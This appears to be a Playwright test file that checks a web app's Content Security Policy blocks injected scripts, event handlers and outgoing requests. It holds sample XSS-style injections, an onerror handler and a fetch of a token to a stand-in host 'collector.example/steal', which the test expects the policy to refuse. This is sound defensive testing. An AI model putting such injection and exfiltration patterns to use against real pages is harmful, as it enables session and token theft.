// The built page carries a Content Security Policy: a script, an event handler or a request that
// someone slips into a page is refused by it, while the app itself runs as before (every other
// journey fails on a refusal of what the app loads).
import { createHash } from 'node:crypto';
import { activePage, expect, logIn, refusedHandlerAttribute, test, workers } from './app';

/** The policy's source for a handler of exactly this text. */
function hashOf(text: string): string {
  return `'sha256-${createHash('sha256').update(text, 'utf8').digest('base64')}'`;
}

test.use({ expectedRefusals: /./ });

test('an inline script, an event handler and a request slipped into a page are refused', async ({
  page,
  refusedByPolicy,
}) => {
  const served = await (await page.request.get('/')).text();
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(served)?.[1];
  expect(policy).toContain("script-src 'self';");
  // The page itself needs no inline script. Its one handler attribute is the loader of the full
  // stylesheet, which the policy allows by the hash of exactly the text the build wrote.
  expect(served).not.toMatch(/<script(?![^>]*\ssrc=)[^>]*>/i);
  const handlers = [...served.matchAll(/<(\w+)[^>]*\son([a-z]+)="([^"]*)"/gi)];
  expect(handlers.map(([, element, event]) => `${element} ${event}`)).toEqual(['link load']);
  const attr = /script-src-attr ([^;]+)/.exec(policy ?? '')?.[1].split(' ') ?? [];
  expect(attr).toEqual(["'unsafe-hashes'", hashOf(handlers[0][3])]);

  await logIn(page, workers.daan);
  await expect(activePage(page).getByRole('button', { name: 'MIJN PROJECTEN' })).toBeVisible();
  // The loader ran: nothing was refused on the way in, and the full stylesheet is on.
  expect(refusedByPolicy.filter(refusedHandlerAttribute)).toEqual([]);
  expect(
    await page.evaluate(() =>
      [...document.styleSheets].some(
        (sheet) => sheet.href?.includes('/styles-') && sheet.media.mediaText === 'all',
      ),
    ),
  ).toBe(true);
  const outcome = await page.evaluate(async () => {
    const seen: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(event.effectiveDirective),
    );
    const marks = globalThis as unknown as Record<string, boolean>;
    const shown = document.querySelector('ion-router-outlet > .ion-page:not(.ion-page-hidden)')!;

    const script = document.createElement('script');
    script.textContent = 'window.scriptRan = true;';
    shown.append(script);

    const holder = document.createElement('div');
    holder.innerHTML = '<img alt="" src="data:," onerror="window.handlerRan = true">';
    shown.append(holder);

    const sent = await fetch('https://collector.example/steal?what=token').then(
      () => 'sent',
      () => 'refused',
    );
    // The refusals are reported as events, each in a task of its own.
    for (let turn = 0; turn < 100 && seen.length < 3; turn++)
      await new Promise((resolve) => setTimeout(resolve, 20));
    return {
      scriptRan: marks['scriptRan'] === true,
      handlerRan: marks['handlerRan'] === true,
      sent,
      seen,
    };
  });

  expect(outcome).toMatchObject({ scriptRan: false, handlerRan: false, sent: 'refused' });
  // Chromium's console says each refusal.
  const said = () => refusedByPolicy.join('\n');
  await expect.poll(said).toContain('Executing inline script violates');
  await expect.poll(said).toContain('Executing inline event handler violates');
  await expect.poll(said).toContain("Connecting to 'https://collector.example/steal");
  expect(outcome.seen).toEqual(
    expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']),
  );
  // The app goes on as before.
  await activePage(page).getByRole('button', { name: 'MIJN PROJECTEN' }).click();
  await expect(activePage(page).locator('ion-title')).toHaveText('Nieuwe projecten');
});

test('where the policy allows no handler by its hash, the app switches its stylesheet on itself', async ({
  page,
  refusedByPolicy,
}) => {
  // An older web view: the loader is refused under script-src alone, as any handler is.
  await page.route('/', async (route) => {
    const response = await route.fetch();
    const body = (await response.text()).replace(/script-src-attr [^;]+; /, '');
    await route.fulfill({ response, body });
  });
  await page.goto('/');
  const form = activePage(page);
  await expect(form.locator('input[name="username"]')).toBeVisible();
  await expect.poll(() => refusedByPolicy.filter(refusedHandlerAttribute).length).toBe(1);
  // Left to the refused loader it would stay "print": the page without the app's styles.
  expect(
    await page.evaluate(() =>
      [...document.querySelectorAll<HTMLLinkElement>('link[rel="stylesheet"]')].map(
        (link) => link.media,
      ),
    ),
  ).toEqual(['all']);
});
